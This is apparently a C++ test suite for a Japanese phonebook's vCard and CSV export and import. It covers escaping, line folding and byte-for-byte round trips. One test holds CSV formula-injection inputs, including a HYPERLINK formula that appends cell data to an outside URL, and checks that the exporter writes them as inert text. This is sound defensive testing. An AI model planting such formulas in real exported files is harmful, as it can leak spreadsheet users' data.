// SPDX-License-Identifier: MIT
// Our own export imports back unchanged: the saved directory file is the same, byte for byte.
#include <numeric>

#include "exchange_test_util.h"
#include "phonebook/directoryfile.h"
#include "phonebook/readingindex.h"

using namespace qomvar;
using namespace qomvar::test;

namespace {

// ExpectRoundTrip runs through this list, so a format added here is covered by the round-trip
// tests that use it. The label only tells failures apart.
const std::vector<std::pair<const char*, ExportFormat>> kFormats = {
    {"vCard 3.0", ExportFormat::VCard30},
    {"vCard 4.0", ExportFormat::VCard40},
    {"CSV UTF-8", ExportFormat::CsvUtf8Bom},
    {"CSV Shift-JIS", ExportFormat::CsvShiftJis},
};

// Record fields hold Shift-JIS bytes, so text literals have to be converted before they are stored
// or compared.
QByteArray S(const char16_t* text) {
    return sjis::Literal(QStringView(text));
}

// Values every writer must escape or quote, and the directory's own odd corners.
RecordTables AwkwardDirectory() {
    RecordTables t;
    auto add = [&](std::initializer_list<const char16_t*> f) {
        const std::vector<const char16_t*> v(f);
        Record r;
        const Field fields[] = {Field::Name,    Field::Reading, Field::Phone, Field::PostalCode,
                                Field::Address, Field::Remarks, Field::Mark1, Field::Mark2,
                                Field::Mark3,   Field::Mark4,   Field::Secret};
        for (std::size_t i = 0; i < v.size(); ++i) {
            r[fields[i]] = S(v[i]);
        }
        t.Add(r);
    };
    // ソ and 表 end in the byte 0x5C, the backslash of ASCII.
    add(
        {u"ソフト, 株式会社;本社\\支店\x1f"
         u"表計算課",
         u"ｿﾌﾄ,^;", u"03-1234-5678#12\x1f０３（１２３４）\x1f内線 12", u"",
         u"表参道;1-2,3\\4\x1fﾋﾞﾙ 5F", u"MEM1:行1\x1f行2\x1f", u"○", u"×", u"△", u"", u"*"});
    add({u"Ｘ", u"x", u"", u"", u"", u"MEM1:"});
    add({u"山田　花子", u"やまだ はなこ", u"+81-3-1234-5678", u"123-4567", u"", u"MEM1:"});
    add({u"〒だけ", u"ゆうびん", u"", u"", u"大阪市", u"MEM1:住所だけ", u"", u"", u"", u"○"});
    return t;
}

void ExpectRoundTrip(const RecordTables& original, const QByteArray& saved) {
    // Export writes in reading order, so the imported records sit in other slots than the
    // originals. Both sides are therefore put in reading order before their bytes are compared;
    // comparing slot by slot would fail for a directory that is not sorted.
    const std::vector<int> order = RebuildReadingIndex(original, true);
    for (const auto& [label, format] : kFormats) {
        const ImportResult r = Import(Export(original, order, format), {});
        ASSERT_TRUE(r.report.ok()) << label << ": " << r.report.error.toStdString();
        // The count goes first because a missing or extra record is easier to see here than in the
        // byte comparison below.
        EXPECT_EQ(r.records.size(), order.size()) << label;
        // Nothing to report: every value went out and came back.
        EXPECT_EQ(r.report.Lines(), QStringList()) << label;
        // New tables for each format, or the records of the previous one would still be in them.
        RecordTables fresh;
        for (const Record& rec : r.records) {
            fresh.Add(rec);
        }
        EXPECT_EQ(DirectoryBytes(fresh, RebuildReadingIndex(fresh, true)), saved) << label;
    }
}

TEST(ExchangeRoundTrip, SampleDirectoryComesBackByteForByteInEveryFormat) {
    RecordTables sample;
    // Asserted, because a directory that failed to load could still agree with itself after the
    // round trip.
    ASSERT_TRUE(ReadDirectoryBytes(sample, SampleDirectory(), QStringLiteral("sample")).ok());
    // The sample as the program saves it (its file is not in reading order).
    ExpectRoundTrip(sample, DirectoryBytes(sample, RebuildReadingIndex(sample, true)));
}

TEST(ExchangeRoundTrip, EscapesQuotesAndLineSeparatorsComeBackUnchanged) {
    const RecordTables t = AwkwardDirectory();
    ExpectRoundTrip(t, DirectoryBytes(t, RebuildReadingIndex(t, true)));
}

TEST(ExchangeRoundTrip, ValuesFarLongerThanTheWritersFirstGuessComeBackWhole) {
    RecordTables t = AwkwardDirectory();
    Record r;
    r[Field::Name] = S(u"長い 備考");
    r[Field::Reading] = S(u"ながい");
    r[Field::Remarks] = S(u"MEM1:") + S(u"あいうえお\x1fかきくけこ").repeated(1000);
    t.Add(r);
    ExpectRoundTrip(t, DirectoryBytes(t, RebuildReadingIndex(t, true)));
}

TEST(ExchangeRoundTrip, OnlyTheListedLiveEntriesAreWritten) {
    RecordTables t = AwkwardDirectory();
    // Deleting leaves the slot in place and the later entries keep their indexes, so 3 is still
    // the fourth entry below.
    t.Delete(1);
    // A deleted slot, one past the entries and a negative index are skipped, not written.
    const ImportResult r = Import(Export(t, {3, 1, 7, -1, 0}, ExportFormat::VCard30), {});
    ASSERT_EQ(r.records.size(), 2u);
    // The records follow the order of the list given to Export, 3 before 0, not the order of the
    // slots.
    EXPECT_EQ(r.records[0][Field::Name], t.At(3)[Field::Name]);
    EXPECT_EQ(r.records[1][Field::Name], t.At(0)[Field::Name]);
}

// Unfolds a vCard the way RFC 2426 and RFC 6350 say, checking the folding on the way.
QStringList UnfoldedLines(const QByteArray& vcard) {
    // The previous physical line is kept without its line end, to judge whether the fold after it
    // was needed.
    QStringList lines;
    QByteArray previous;
    // The text ends in a line break, so the split yields an empty last piece, which is skipped.
    for (const QByteArray& physical : vcard.split('\n')) {
        if (physical.isEmpty()) {
            continue;
        }
        EXPECT_TRUE(physical.endsWith('\r')) << physical.toStdString();
        const QByteArray line = physical.chopped(1);
        // The limit of 75 counts octets without the CR LF, and on a continued line it includes the
        // leading blank.
        EXPECT_LE(line.size(), 75) << line.toStdString();
        // A fold never splits a UTF-8 sequence: each physical line decodes on its own.
        EXPECT_EQ(QString::fromUtf8(line).toUtf8(), line);
        if (line.startsWith(' ') && line.size() > 1) {
            // Nor comes before a character that would still have fitted.
            const QByteArray next = QString::fromUtf8(line.sliced(1)).first(1).toUtf8();
            // For example "NOTE:" and 23 kana make 5 + 69 = 74 octets. One more kana would make
            // 77, so a fold at 74 is right, while one at 71 would fail here.
            EXPECT_GT(previous.size() + next.size(), 75) << previous.toStdString();
        }
        previous = line;
        if (line.startsWith(' ')) {
            // A continuation is joined to the line before it without its blank. The text must not
            // start with a continuation, as there would be no line to add to.
            lines.back() += QString::fromUtf8(line.sliced(1));
        } else {
            lines.append(QString::fromUtf8(line));
        }
    }
    return lines;
}

TEST(ExportVCard, PropertiesPhonesReadWithEscapesAndFoldedLines) {
    RecordTables t = AwkwardDirectory();
    Record longNote;
    longNote[Field::Name] = S(u"長い 備考");
    longNote[Field::Reading] = S(u"ながい");
    longNote[Field::Remarks] = S(u"MEM1:") + S(u"あいうえおかきくけこ").repeated(8);
    t.Add(longNote);

    const QStringList v3 = UnfoldedLines(Export(t, {0, 4}, ExportFormat::VCard30));
    EXPECT_EQ(v3, (QStringList{
                      "BEGIN:VCARD",
                      "VERSION:3.0",
                      "FN:ソフト\\, 株式会社\\;本社\\\\支店\\n表計算課",
                      "N:ソフト\\,;株式会社\\;本社\\\\支店;;;",
                      "SORT-STRING:ｿﾌﾄ\\,^\\;",
                      "X-PHONETIC-LAST-NAME:ｿﾌﾄ\\,^\\;",
                      "TEL:03-1234-5678#12",
                      "TEL:０３（１２３４）",
                      "TEL:内線 12",
                      "ADR:;;表参道\\;1-2\\,3\\\\4\\nﾋﾞﾙ 5F;;;;",
                      "NOTE:行1\\n行2\\n",
                      "CLASS:PRIVATE",
                      "X-QOMVAR-CHECKS:○;×;△;",
                      "END:VCARD",
                      "BEGIN:VCARD",
                      "VERSION:3.0",
                      "FN:長い 備考",
                      "N:長い;備考;;;",
                      "SORT-STRING:ながい",
                      "X-PHONETIC-LAST-NAME:ながい",
                      "NOTE:" + QStringLiteral("あいうえおかきくけこ").repeated(8),
                      "END:VCARD",
                  }));

    // 4.0: the reading as SORT-AS on N, plain numbers as tel: URIs, the rest as text.
    const QStringList v4 = UnfoldedLines(Export(t, {0, 2}, ExportFormat::VCard40));
    EXPECT_TRUE(v4.contains("VERSION:4.0"));
    EXPECT_TRUE(v4.contains("N;SORT-AS=\"ｿﾌﾄ,^^;\":ソフト\\,;株式会社\\;本社\\\\支店;;;"));
    EXPECT_TRUE(v4.contains("TEL;VALUE=text:03-1234-5678#12"));
    EXPECT_TRUE(v4.contains("TEL;VALUE=uri:tel:+81-3-1234-5678"));
    // The full-width blank parts family and given name too.
    EXPECT_TRUE(v4.contains("N;SORT-AS=\"やまだ はなこ\":山田;花子;;;"));
    EXPECT_FALSE(v4.contains("SORT-STRING:やまだ はなこ"));
}

// 4.0 has no CLASS, takes a TEL for a URI unless told otherwise, and a tel: URI of a number
// without its country code needs a context: what is written is what 4.0 defines, and reads back.
TEST(ExportVCard, Version4WritesOnlyWhatItDefines) {
    const std::pair<const char16_t*, QString> numbers[] = {
        {u"+81-3-1234-5678", u"TEL;VALUE=uri:tel:+81-3-1234-5678"_qs},
        {u"090-2222-3333", u"TEL;VALUE=text:090-2222-3333"_qs},
        {u"(03)1234.5678", u"TEL;VALUE=text:(03)1234.5678"_qs},
        {u"+", u"TEL;VALUE=text:+"_qs},
        {u"tel:1", u"TEL;VALUE=text:tel:1"_qs},
        {u"03-1234-5678 内線123", u"TEL;VALUE=text:03-1234-5678 内線123"_qs},
    };
    RecordTables t;
    for (const auto& [number, line] : numbers) {
        Record r;
        r[Field::Name] = S(u"x");
        r[Field::Phone] = S(number);
        r[Field::Secret] = kSecretMark;
        t.Add(r);
    }
    std::vector<int> order(std::size(numbers));
    std::iota(order.begin(), order.end(), 0);
    const QByteArray v4 = Export(t, order, ExportFormat::VCard40);
    const QStringList lines = UnfoldedLines(v4);
    for (const auto& [number, line] : numbers) {
        EXPECT_TRUE(lines.contains(line)) << line.toStdString();
    }
    EXPECT_TRUE(lines.filter(QStringLiteral("CLASS")).isEmpty());
    EXPECT_EQ(lines.filter(QStringLiteral("X-QOMVAR-SECRET:TRUE")).size(),
              lines.count("END:VCARD"));
    const ImportResult back = Import(v4, {});
    ASSERT_EQ(back.records.size(), std::size(numbers));
    for (std::size_t i = 0; i < back.records.size(); ++i) {
        EXPECT_EQ(back.records[i][Field::Phone], S(numbers[i].first));
        EXPECT_TRUE(back.records[i].IsSecret());
    }
}

TEST(ExportVCard, FoldsLongValuesOnlyWhereTheNextCharacterWouldNotFit) {
    struct Case {
        const char* what;
        QString value;
        QString written;
    };
    const QString digits = QStringLiteral("0123456789").repeated(20);
    const Case cases[] = {
        {"one octet each", digits, digits},
        {"three octets after an odd start", u"a"_qs + u"あ"_qs.repeated(60),
         u"a"_qs + u"あ"_qs.repeated(60)},
        {"two octets each", u"αβ"_qs.repeated(50), u"αβ"_qs.repeated(50)},
        {"escapes across the folds", u",;"_qs.repeated(60), u"\\,\\;"_qs.repeated(60)},
    };
    for (const Case& c : cases) {
        RecordTables t;
        Record r;
        r[Field::Name] = S(u"x");
        r[Field::Remarks] = S(u"MEM1:") + sjis::Literal(c.value);
        t.Add(r);
        const QStringList lines = UnfoldedLines(Export(t, {0}, ExportFormat::VCard30));
        EXPECT_TRUE(lines.contains(u"NOTE:"_qs + c.written)) << c.what;
    }
}

TEST(ExportVCard, NameIsPartedAtTheFirstBlankOfItsFirstLine) {
    // A run of blanks, half-width and full-width mixed, parts the name once, and later blanks stay
    // in the given name. A leading blank leaves the family name empty; without a blank the whole
    // first line is the family name.
    const std::pair<const char16_t*, QString> cases[] = {
        {u"山田 太郎", u"N:山田;太郎;;;"_qs},
        {u"山田　　太郎　", u"N:山田;太郎;;;"_qs},  // the blanks around the given name go
        {u"山田 \u3000太郎 次郎\x1f二行目", u"N:山田;太郎 次郎;;;"_qs},
        {u"　山田", u"N:;山田;;;"_qs},
        {u"山田", u"N:山田;;;;"_qs},
        {u"山田\x1f太郎 花子", u"N:山田;;;;"_qs},
    };
    for (const auto& [name, n] : cases) {
        RecordTables t;
        Record r;
        r[Field::Name] = S(name);
        t.Add(r);
        const QStringList lines = UnfoldedLines(Export(t, {0}, ExportFormat::VCard30));
        EXPECT_TRUE(lines.contains(n)) << lines.join(u'|').toStdString();
    }
}

TEST(ExportCsv, OwnTitlesQuotedCellsAndTheChosenEncoding) {
    const RecordTables t = AwkwardDirectory();
    const QByteArray utf8 = Export(t, {0}, ExportFormat::CsvUtf8Bom);
    ASSERT_TRUE(utf8.startsWith("\xEF\xBB\xBF"));
    EXPECT_EQ(
        QString::fromUtf8(utf8.sliced(3)),
        QStringLiteral("\"個人名\",\"個人名読み\",\"電話番号\",\"郵便番号\",\"住所\",\"備考\","
                       "\"暑中見舞い\",\"年賀状\",\"お中元\",\"お歳暮\",\"シークレット\"\r\n"
                       "\"ソフト, 株式会社;本社\\支店\n表計算課\",\"ｿﾌﾄ,^;\","
                       "\"03-1234-5678#12\n０３（１２３４）\n内線 12\",\"\","
                       "\"表参道;1-2,3\\4\nﾋﾞﾙ 5F\",\"行1\n行2\n\",\"○\",\"×\",\"△\",\"\","
                       "\"*\"\r\n"));
    // Shift-JIS is the stored bytes themselves.
    const QByteArray sjisBytes = Export(t, {0}, ExportFormat::CsvShiftJis);
    EXPECT_EQ(sjis::Decode(sjisBytes), QString::fromUtf8(utf8.sliced(3)));
    EXPECT_TRUE(sjisBytes.contains(t.At(0)[Field::Reading]));
}

TEST(ExportCsv, CellsASpreadsheetWouldEvaluateAreWrittenAsTextAndComeBackUnchanged) {
    struct Case {
        int column;  // 0 name, 2 telephone, 4 address, 5 remark
        const char16_t* stored;
        const char16_t* written;  // the cell between its quotes
    };
    const Case cases[] = {
        {5, u"MEM1:=HYPERLINK('http://example.com/'&A1,'x')",
         u"'=HYPERLINK('http://example.com/'&A1,'x')"},
        {0, u"+SUM(A1)", u"'+SUM(A1)"},
        {0, u"-2+3", u"'-2+3"},
        {4, u"@SUM(1)\x1f二行目", u"'@SUM(1)\n二行目"},
        // A remark that really begins with apostrophes before "=" takes one more.
        {5, u"MEM1:'=1", u"''=1"},
        {5, u"MEM1:''-1", u"'''-1"},
        {5, u"MEM1:'a", u"'a"},
        {5, u"MEM1:a=1", u"a=1"},
        // Telephone numbers stay as dialled; anything else in the number field does not.
        {2, u"+81-3-1234-5678\x1f-123 (4)#5", u"+81-3-1234-5678\n-123 (4)#5"},
        {2, u"=1+1", u"'=1+1"},
        {2, u"+81 内線", u"'+81 内線"},
    };
    const Field fields[] = {Field::Name,       Field::Reading, Field::Phone,
                            Field::PostalCode, Field::Address, Field::Remarks};
    RecordTables t;
    std::vector<int> order;
    for (const Case& c : cases) {
        Record r;
        r[Field::Name] = S(u"名");
        r[Field::Reading] = S(u"な");
        r[Field::Remarks] = kRemarkPrefix;
        r[fields[c.column]] = S(c.stored);
        order.push_back(*t.Add(r));
    }
    const QByteArray utf8 = Export(t, order, ExportFormat::CsvUtf8Bom);
    const QStringList rows = QString::fromUtf8(utf8.sliced(3)).split(u"\r\n"_qs);
    ASSERT_EQ(rows.size(), static_cast<qsizetype>(std::size(cases)) + 2);
    for (std::size_t i = 0; i < std::size(cases); ++i) {
        const QString& row = rows[static_cast<qsizetype>(i) + 1];
        const QStringList cells = row.mid(1).chopped(1).split(u"\",\""_qs);
        EXPECT_EQ(cells.value(cases[i].column), QString::fromUtf16(cases[i].written))
            << row.toStdString();
    }
    // The reader takes off exactly the one apostrophe the writer put on.
    ExpectRoundTrip(t, DirectoryBytes(t, RebuildReadingIndex(t, true)));

    // A tab or CR before them never comes back from an import (the entry form makes a tab a
    // blank), so these are checked as written only.
    RecordTables leads;
    Record r;
    r[Field::Name] = "\t=x";
    leads.Add(r);
    r[Field::Name] = "\r=x";
    leads.Add(r);
    const QByteArray sjisBytes = Export(leads, {0, 1}, ExportFormat::CsvShiftJis);
    EXPECT_TRUE(sjisBytes.contains("\r\n\"'\t=x\",")) << sjisBytes.toStdString();
    EXPECT_TRUE(sjisBytes.contains("\r\n\"'\r=x\",")) << sjisBytes.toStdString();
}

}  // namespace
